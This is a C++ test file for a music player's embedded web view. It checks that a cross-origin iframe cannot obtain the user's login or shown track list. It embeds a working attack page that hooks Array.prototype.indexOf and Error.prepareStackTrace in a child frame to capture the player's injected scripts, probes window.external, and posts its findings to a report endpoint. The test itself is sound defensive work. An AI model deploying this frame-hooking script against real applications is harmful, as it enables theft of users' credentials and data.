// A frame of another origin inside a service page learns nothing of the user's: neither the
// login nor the shown list, however it gets at the scripts the player puts into its documents.

#include "WebViewFixture.h"

#include "StandinServer.h"
#include "core/VTConf.h"

namespace {

const QString kVuid = QStringLiteral("VUID7f3a9c");
const QString kPhone = QStringLiteral("13912345678");
const QString kTitle = QStringLiteral("SecretTitle42");
const QString kArtist = QStringLiteral("SecretArtist42");

// The attacking frame. It looks for window.external and the player's names in its own
// document, then makes an about:blank child whose prototypes it replaces before the child's
// next document is made, so that the player's script, when it runs there, shows its source to
// the hooks (the caller of indexOf, the functions of an error's stack). Everything it found
// goes to its own server, "/report", with "attempted" and how many of the player's scripts it
// caught at the end.
const char kAttackPage[] = R"(<!DOCTYPE html><html><body><script>
var found = [];
var caught = 0;
function note(what) {
  var text = String(what);
  if (text.indexOf('var config') >= 0) caught++;
  found.push(text);
}
function report() {
  note('attempted ' + caught);
  var request = new XMLHttpRequest();
  request.open('POST', '/report');
  request.send(found.join('\n'));
}
try {
  note('external: ' + typeof (window.external && window.external.GetLoginString));
  Object.getOwnPropertyNames(window).forEach(function (name) { if (/sonvia/i.test(name)) note('name: ' + name); });
  note('transport: ' + (typeof qt !== 'undefined' && qt && typeof qt.webChannelTransport));
} catch (e) { note('own: ' + e); }
var child = document.createElement('iframe');
document.body.appendChild(child);
var hook = function (w) {
  var indexOf = Array.prototype.indexOf;
  w.Array.prototype.indexOf = function spy() {
    try { if (spy.caller) note(spy.caller); } catch (e) {}
    return indexOf.apply(this, arguments);
  };
  w.Error.prepareStackTrace = function (error, sites) {
    sites.forEach(function (site) { try { var f = site.getFunction(); if (f) note(f); } catch (e) {} });
    return '';
  };
};
var round = 0;
child.onload = function () {
  try {
    var w = child.contentWindow;
    note('child external: ' + typeof (w.external && w.external.GetLoginString));
    Object.getOwnPropertyNames(w).forEach(function (name) { if (/sonvia/i.test(name)) note('child name: ' + name); });
  } catch (e) { note('child: ' + e); }
  if (++round < 3) {
    hook(child.contentWindow);
    child.contentWindow.location.replace('about:blank');
  } else {
    report();
  }
};
hook(child.contentWindow);
child.src = 'about:blank';
</script></body></html>)";

class ForeignFrameTest : public WebViewTest {
 protected:
  void SetUp() override {
    WebViewTest::SetUp();
    ASSERT_GT(m_foreign.Start(), 0);
    m_foreign.AddEndpoint("/report", [](const standin::RecordedRequest&) { return standin::Reply::Text("ok"); });
    m_foreign.SetFile("/frame.html", kAttackPage, "text/html; charset=utf-8");
    CVTConf* conf = CVTConf::GetInstance();
    conf->m_strVuid = kVuid;
    conf->m_strUserId = kPhone;
    m_host.AddShown(QStringLiteral("gid-secret"), kTitle, kArtist, QStringLiteral("SecretAlbum42"));
  }
  void TearDown() override {
    CVTConf::GetInstance()->m_strVuid.clear();
    CVTConf::GetInstance()->m_strUserId.clear();
    m_foreign.Stop();
    WebViewTest::TearDown();
  }

  // The body of the frame's report, once it has come.
  std::string Report() {
    std::string body;
    webtest::PumpUntil(
        [&] {
          for (const standin::RecordedRequest& request : m_foreign.Requests())
            if (request.path == "/report") body = request.body;
          return !body.empty();
        },
        webtest::kHangGuardMs);
    return body;
  }

  standin::StandinServer m_foreign;
};

}  // namespace

TEST_F(ForeignFrameTest, AFrameOfAnotherOriginFindsNothingOfTheUsers) {
  const std::string frame = m_foreign.BaseUrl() + "/frame.html";
  ASSERT_TRUE(ShowPage("/pages/framed.html", "<!DOCTYPE html><html><body>service<iframe src=\"" + frame +
                                                 "\"></iframe></body></html>"));
  // The service page itself has the user's login and list.
  EXPECT_EQ(Eval(QStringLiteral("external.GetLoginString(0)")).toString(),
            QStringLiteral("orgin=2&vuid=") + kVuid + QStringLiteral("&phone=") + kPhone);

  const std::string report = Report();
  ASSERT_NE(report.find("attempted"), std::string::npos) << report;
  // The hooks did catch the player's frame script, which holds nothing of the user's.
  EXPECT_EQ(report.find("attempted 0"), std::string::npos) << report;
  for (const standin::RecordedRequest& request : m_foreign.Requests()) {
    const std::string seen = request.target + '\n' + request.body;
    for (const QString& secret : {kVuid, kPhone, kTitle, kArtist, QStringLiteral("gid-secret")}) {
      EXPECT_EQ(seen.find(secret.toStdString()), std::string::npos) << secret.toStdString() << " in " << seen;
    }
  }
  // Nor can it reach window.external or the player's web channel.
  EXPECT_EQ(report.find("external: function"), std::string::npos) << report;
  EXPECT_NE(report.find("transport: false"), std::string::npos) << report;
}
